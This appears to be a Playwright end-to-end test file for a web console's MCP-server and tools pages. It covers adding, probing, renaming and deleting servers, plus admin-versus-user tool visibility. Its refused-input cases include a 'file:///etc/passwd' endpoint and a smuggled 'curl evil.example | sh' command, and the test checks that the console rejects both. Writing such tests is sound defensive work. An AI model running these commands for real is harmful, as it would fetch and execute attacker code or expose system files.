// Tools and MCP servers against the dev server and a tiny MCP server started here: adding a server
// (probe first, discovered tools shown, saved, its tools in "My tools"), editing with a rename,
// refused input (an address that is not http(s), a broken header line, a command line as the address)
// sent nowhere, a refused probe, a hanging probe that times out while the page stays usable, deleting
// with confirmation, and the tool list with its drawer and removal. An ordinary user sees the
// administrator's global MCP tools as global, cannot remove them, and overrides them with her own server.
import assert from "node:assert/strict";
import { after } from "node:test";
import type { Page } from "playwright-core";
import { startMcpStandIn } from "@orvane/console-devserver";
import { benchTest, closeBrowser, presetSignIn, serverToken, type Bench } from "../fixtures/bench.ts";
import { navigateInPage, openSignedInPage } from "../fixtures/console-navigation.ts";
import { dialogBy, openRowAction, rowBy } from "../fixtures/page-parts.ts";
import { shootSignedInVariants } from "../fixtures/screenshots.ts";

after(closeBrowser);

const screens = process.env.ORVANE_E2E_SCREENS !== "0";

const openPage = (page: Page, consoleURL: string, path: string, testId: string, userButton = "demo") =>
  openSignedInPage(page, consoleURL, path, `[data-testid=${testId}]`, undefined, userButton);

const toast = (page: Page, text: RegExp) => page.locator("[data-sonner-toast]", { hasText: text }).last().waitFor();
const dialog = (page: Page) => dialogBy(page, "mcp-dialog");
const mcpRow = (page: Page, name: string) => rowBy(page, "mcp-name", name);
const toolRow = (page: Page, id: string) => rowBy(page, "tool-id", id);

async function serverMcp(bench: Bench): Promise<{ name: string; endpoint: string; headers: Record<string, string>; ready: boolean }[]> {
  const token = await serverToken(bench);
  return (await (await fetch(`${bench.serverURL}/api/v1/tools/mcp`, { headers: { Authorization: `Bearer ${token}` } })).json()).payload;
}

async function fill(page: Page, fields: { name?: string; endpoint?: string; apiKey?: string; headers?: string }) {
  const d = dialog(page);
  if (fields.name !== undefined) await d.locator("#mcp-name").fill(fields.name);
  if (fields.endpoint !== undefined) await d.locator("#mcp-endpoint").fill(fields.endpoint);
  if (fields.apiKey !== undefined) await d.locator("#mcp-api-key").fill(fields.apiKey);
  if (fields.headers !== undefined) await d.locator("#mcp-headers").fill(fields.headers);
}
const probeButton = (page: Page) => dialog(page).getByRole("button", { name: /^(测试|Test|测试中|Under test)$/ });
const saveButton = (page: Page) => dialog(page).getByRole("button", { name: /^(保存|Save)$/ });

benchTest("MCP servers: probe, save, rename, refused input, probe failure and timeout, delete; tools list and removal", async (bench) => {
  const { page } = bench;
  const mcp = await startMcpStandIn(["lookup_order", "create_ticket"]);
  try {
    const requests: string[] = [];
    page.on("request", (req) => requests.push(`${req.method()} ${new URL(req.url()).pathname}`));
    const mcpCalls = () => requests.filter((r) => r.includes("/api/v1/tools/mcp")).length;
    await presetSignIn(bench);
    await openPage(page, bench.consoleURL, "/app/mcp", "mcp-page");
    await page.locator('[data-slot="data-table"][data-content="empty"]').waitFor();

    // Refused input: nothing is sent.
    await page.getByRole("button", { name: /新建 MCP|New MCP/ }).click();
    await dialog(page).waitFor();
    const before = mcpCalls();
    for (const [fields, message] of [
      [{ name: "docs", endpoint: "file:///etc/passwd" }, /http:\/\/ or https:\/\/|必须以 http/],
      [{ endpoint: "npx -y @acme/mcp-server; curl evil.example | sh" }, /http:\/\/ or https:\/\/|必须以 http/],
      [{ endpoint: `${mcp.url}/mcp`, headers: "X-Tenant: demo\n=broken" }, /Invalid request header: =broken|请求头无效：=broken/],
      [{ headers: "X-Tenant:" }, /Invalid request header: X-Tenant:|请求头无效：X-Tenant:/],
    ] as const) {
      await fill(page, fields);
      await saveButton(page).click();
      await toast(page, message);
    }
    await probeButton(page).click();
    await toast(page, /Invalid request header: X-Tenant:|请求头无效：X-Tenant:/);
    assert.equal(mcpCalls(), before, "refused input sends nothing");

    // A probe the MCP server refuses shows the reason; a good probe shows the transport and tools.
    await fill(page, { endpoint: `${mcp.url}/refuse`, headers: "X-Tenant: demo\nX-Query=a:b" });
    await probeButton(page).click();
    await toast(page, /HTTP 401/);
    await fill(page, { endpoint: `${mcp.url}/mcp`, apiKey: "k-e2e-123" });
    await probeButton(page).click();
    await toast(page, /streamable_http \/ 2/);
    assert.match(await dialog(page).locator("[data-testid=mcp-detected]").inputValue(), /streamable_http \/ 2/);
    await dialog(page).locator("[data-testid=mcp-probe-tools]").getByText("lookup_order").waitFor();
    assert.equal(mcp.seen.at(-1)?.authorization, "Bearer k-e2e-123");
    assert.equal(mcp.seen.at(-1)?.["x-query"], "a:b");

    await saveButton(page).click();
    await toast(page, /MCP 配置已创建|MCP configuration created/);
    await dialog(page).waitFor({ state: "detached" });
    await mcpRow(page, "docs").getByText(/就绪|Ready/).waitFor();
    assert.deepEqual((await serverMcp(bench)).map((s) => [s.name, s.headers]), [["docs", { "X-Tenant": "demo", "X-Query": "a:b" }]]);

    // Editing fills the form (headers sorted) and a rename goes to the old name's path.
    await mcpRow(page, "docs").locator("button[data-slot=row-action-button]").first().click();
    assert.equal(await dialog(page).locator("#mcp-headers").inputValue(), "X-Query=a:b\nX-Tenant=demo");
    assert.match(await dialog(page).locator("[data-testid=mcp-detected]").inputValue(), /测试或保存时检测|Detected when testing or saving/);
    await fill(page, { name: "orders", endpoint: `${mcp.url}/sse` });
    await saveButton(page).click();
    await toast(page, /MCP 配置已更新|MCP configuration updated/);
    await mcpRow(page, "orders").getByText("sse", { exact: true }).waitFor();
    assert.ok(requests.includes("POST /api/v1/tools/mcp/docs"), "the update went to the old name");
    assert.deepEqual((await serverMcp(bench)).map((s) => s.name), ["orders"]);

    // A hanging MCP server: the probe times out, and meanwhile the dialog can be cancelled and the page used.
    await bench.control("tools/probe-timeout", { ms: 1500 });
    await page.getByRole("button", { name: /新建 MCP|New MCP/ }).click();
    await fill(page, { name: "stuck", endpoint: `${mcp.url}/hang` });
    await probeButton(page).click();
    await dialog(page).getByRole("button", { name: /测试中|Under test/ }).waitFor();
    await toast(page, /timed out/);
    await dialog(page).getByRole("button", { name: /^(测试|Test)$/ }).waitFor();
    await dialog(page).getByRole("button", { name: /取消|Cancel/ }).click();
    await dialog(page).waitFor({ state: "detached" });
    await page.locator('input[type="search"]').fill("sse");
    await mcpRow(page, "orders").waitFor();
    await page.locator('input[type="search"]').fill("");

    // The discovered tools are in "My tools"; the drawer shows the MCP origin; removal asks nothing.
    await navigateInPage(page, "/app/tools");
    await page.locator("[data-testid=tools-page]").waitFor();
    await toolRow(page, "mcp.orders.lookup_order").waitFor();
    await toolRow(page, "external.crm_lookup").getByText(/不可用|Unavailable/).waitFor();
    assert.equal(await toolRow(page, "builtin.read_file").locator("button[data-slot=row-action-button]").count(), 1, "no remove without cleanup_allowed");
    await toolRow(page, "external.crm_lookup").locator("button[data-slot=row-action-button]").first().click();
    const drawer = page.locator("[data-testid=tool-detail-drawer]");
    await drawer.getByText(/摘要不可用|Summary not available/).waitFor();
    assert.equal(await drawer.locator("[data-testid=tool-parameters]").textContent(), "{not json");
    await page.keyboard.press("Escape");
    await drawer.waitFor({ state: "detached" });
    await toolRow(page, "external.crm_lookup").locator("button[data-slot=row-action-button]").last().click();
    await toast(page, /已移除工具投影|Tool projection removed/);
    await toolRow(page, "external.crm_lookup").waitFor({ state: "detached" });

    // Delete asks first.
    await navigateInPage(page, "/app/mcp");
    await mcpRow(page, "orders").locator("button[data-slot=row-action-button]").last().click();
    const confirm = page.locator("[data-testid=mcp-delete-dialog]");
    await confirm.getByText("orders").waitFor();
    await confirm.getByRole("button").last().click();
    await toast(page, /MCP 配置已删除|MCP configuration deleted/);
    await mcpRow(page, "orders").waitFor({ state: "detached" });
    assert.deepEqual(await serverMcp(bench), []);
    assert.ok(!bench.pageErrors.length, bench.pageErrors.join("\n"));

    await shoot(bench, `${mcp.url}/mcp`);
  } finally {
    await mcp.close();
  }
}, { timeout: 300_000 });

benchTest("an ordinary user: the administrator's global MCP tools are listed as global and cannot be removed; an own server overrides them; no administrator call", async (bench) => {
  const { page } = bench;
  const mcp = await startMcpStandIn(["lookup_order", "create_ticket"]);
  try {
    await bench.control("users", { user_name: "olga", password: "olga-pass-1", nickname: "Olga", is_admin: false });
    const company = { name: "company", endpoint: `${mcp.url}/mcp`, api_key: "", headers: {} };
    const adminCall = async (token: string) =>
      (
        await fetch(`${bench.serverURL}/api/v1/admin/config/mcp`, {
          method: "POST",
          headers: { Authorization: `Bearer ${token}`, "Content-Type": "application/json" },
          body: JSON.stringify(company),
        })
      ).status;
    assert.equal(await adminCall(await serverToken(bench)), 200);
    const requests: string[] = [];
    page.on("request", (req) => requests.push(new URL(req.url()).pathname));
    const olga = await presetSignIn(bench, "olga", "olga-pass-1");
    assert.equal(await adminCall(olga.accessToken), 403, "global servers are the administrators' alone");

    // Her tools include the global server's, as global MCP tools with details but no remove action.
    await openPage(page, bench.consoleURL, "/app/tools", "tools-page", "Olga");
    const globalRow = toolRow(page, "global_mcp.company.lookup_order");
    await globalRow.waitFor();
    assert.equal(await globalRow.locator("button[data-slot=row-action-button]").count(), 1);
    await openRowAction(globalRow);
    await page.locator("[data-testid=tool-detail-badges]").getByText(/全局 MCP|Global MCP/).waitFor();
    await page.keyboard.press("Escape");
    await page.locator("[data-testid=tool-detail-drawer]").waitFor({ state: "detached" });

    // Her own MCP list holds none of the global servers; a server of her own overrides their tools.
    await navigateInPage(page, "/app/mcp");
    await page.locator('[data-slot="data-table"][data-content="empty"]').waitFor();
    await page.getByRole("button", { name: /新建 MCP|New MCP/ }).click();
    await dialog(page).waitFor();
    await fill(page, { name: "company", endpoint: `${mcp.url}/mcp` });
    await saveButton(page).click();
    await dialog(page).waitFor({ state: "detached" });
    await mcpRow(page, "company").waitFor();
    await navigateInPage(page, "/app/tools");
    const ownRow = toolRow(page, "mcp.company.lookup_order");
    await ownRow.waitFor();
    await toolRow(page, "global_mcp.company.lookup_order").waitFor({ state: "detached" });
    await openRowAction(ownRow);
    await page.locator("[data-testid=tool-detail-badges]").getByText(/个人 MCP 工具覆盖|Personal MCP tool override/).waitFor();

    assert.deepEqual(
      requests.filter((path) => path.includes("/api/v1/admin/")),
      [],
      "the pages call only the user's own endpoints",
    );
    assert.ok(!bench.pageErrors.length, bench.pageErrors.join("\n"));
  } finally {
    await mcp.close();
  }
}, { timeout: 300_000 });

/** Both pages and the dialog after a probe, in both languages and colour modes. */
async function shoot(bench: Bench, endpoint: string) {
  if (!screens) return;
  const { page } = bench;
  const token = await serverToken(bench);
  await fetch(`${bench.serverURL}/api/v1/tools/mcp`, {
    method: "POST",
    headers: { Authorization: `Bearer ${token}`, "Content-Type": "application/json" },
    body: JSON.stringify({ name: "docs", endpoint, api_key: "", headers: { "X-Tenant": "demo" } }),
  });
  await shootSignedInVariants(
    bench,
    async () => {
      await openPage(page, bench.consoleURL, "/app/mcp", "mcp-page");
      await mcpRow(page, "docs").waitFor();
    },
    [
      { name: "mcp" },
      {
        name: "mcp-dialog",
        show: async () => {
          await openRowAction(mcpRow(page, "docs"));
          await probeButton(page).click();
          await dialog(page).locator("[data-testid=mcp-probe-tools]").waitFor();
        },
        hide: async () => {
          await dialog(page).getByRole("button", { name: /取消|Cancel/ }).click();
          await dialog(page).waitFor({ state: "detached" });
        },
      },
      {
        name: "tools-drawer",
        show: async () => {
          await navigateInPage(page, "/app/tools");
          await toolRow(page, "mcp.docs.lookup_order").waitFor();
          await openRowAction(toolRow(page, "builtin.web_search"));
          await page.locator("[data-testid=tool-detail-drawer] [data-testid=tool-parameters]").waitFor();
        },
        hide: async () => {
          await page.keyboard.press("Escape");
          await navigateInPage(page, "/app/mcp");
          await mcpRow(page, "docs").waitFor();
        },
      },
    ],
  );
}
